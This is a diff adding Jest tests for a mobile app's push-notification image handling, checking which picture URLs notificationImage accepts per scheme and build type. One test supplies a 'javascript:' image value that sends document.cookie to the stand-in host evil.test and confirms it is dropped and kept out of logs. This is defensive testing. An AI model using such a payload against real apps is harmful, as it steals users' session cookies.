@@ -4,7 +4,7 @@ import { initialUser, setUser, store } from '@/core/store';
 import { fakeAlert, fakeKv, fakePush, fakeToast } from '@/testing/fakes';
 import { envelope, fakeHttp } from '@/testing/http';
 
-import { forgetStartingNotification, handleNotif, NOTIFICATION_CHANNEL, openPushRegistrar } from './push';
+import { forgetStartingNotification, handleNotif, NOTIFICATION_CHANNEL, notificationImage, openPushRegistrar } from './push';
 
 jest.mock('@/core/navigation', () => ({ push: jest.fn() }));
 const opened = openScene as jest.Mock;
@@ -120,6 +120,33 @@ describe('notifications', () => {
     expect(fakePush.badges).toEqual([0]);
     close();
     expect(fakePush.foreground.size + fakePush.taps.size).toBe(0);
+  });
+
+  it('shows one whose picture has another scheme without it, logging only the scheme', async () => {
+    await openOnce();
+    const data = { type: 'other', value: '', image: 'javascript:fetch("//evil.test/?c="+document.cookie)' };
+    fakePush.foreground.forEach((l) => l({ identifier: 'n2', title: 'عنوان', body: 'متن', data }));
+    await settle();
+    expect(fakePush.displayed).toEqual([{ notice: { identifier: 'n2', title: 'عنوان', body: 'متن', data }, look: { channelId: 'default', smallIcon: 'ic_notification', color: '#013a79' } }]);
+    const line = logged.find((l) => l.includes('notification picture'));
+    expect(line).toContain('javascript:');
+    expect(logged.join('\n')).not.toContain('evil.test');
+  });
+
+  it.each<[unknown, boolean, string | undefined]>([
+    ['https://site.test/a.jpg', false, 'https://site.test/a.jpg'],
+    [' https://site.test/a.jpg ', false, 'https://site.test/a.jpg'],
+    ['http://site.test/a.jpg', true, undefined],
+    ['http://127.0.0.1:4780/media/a.jpg', true, 'http://127.0.0.1:4780/media/a.jpg'],
+    ['http://localhost/a.jpg', false, undefined],
+    ['file:///data/user/0/app/secret.jpg', true, undefined],
+    ['content://media/external/images/1', true, undefined],
+    ['data:image/png;base64,AAAA', true, undefined],
+    ['/media/a.jpg', true, undefined],
+    ['', true, undefined],
+    [42, true, undefined],
+  ])('picture %p in a development build %p: %p', (raw, development, image) => {
+    expect(notificationImage(raw, development)).toBe(image);
   });
 
   const product = { id: 7, title: 'دوره', image: '', price: '1000', regular_price: '1000', sale_price: '' };
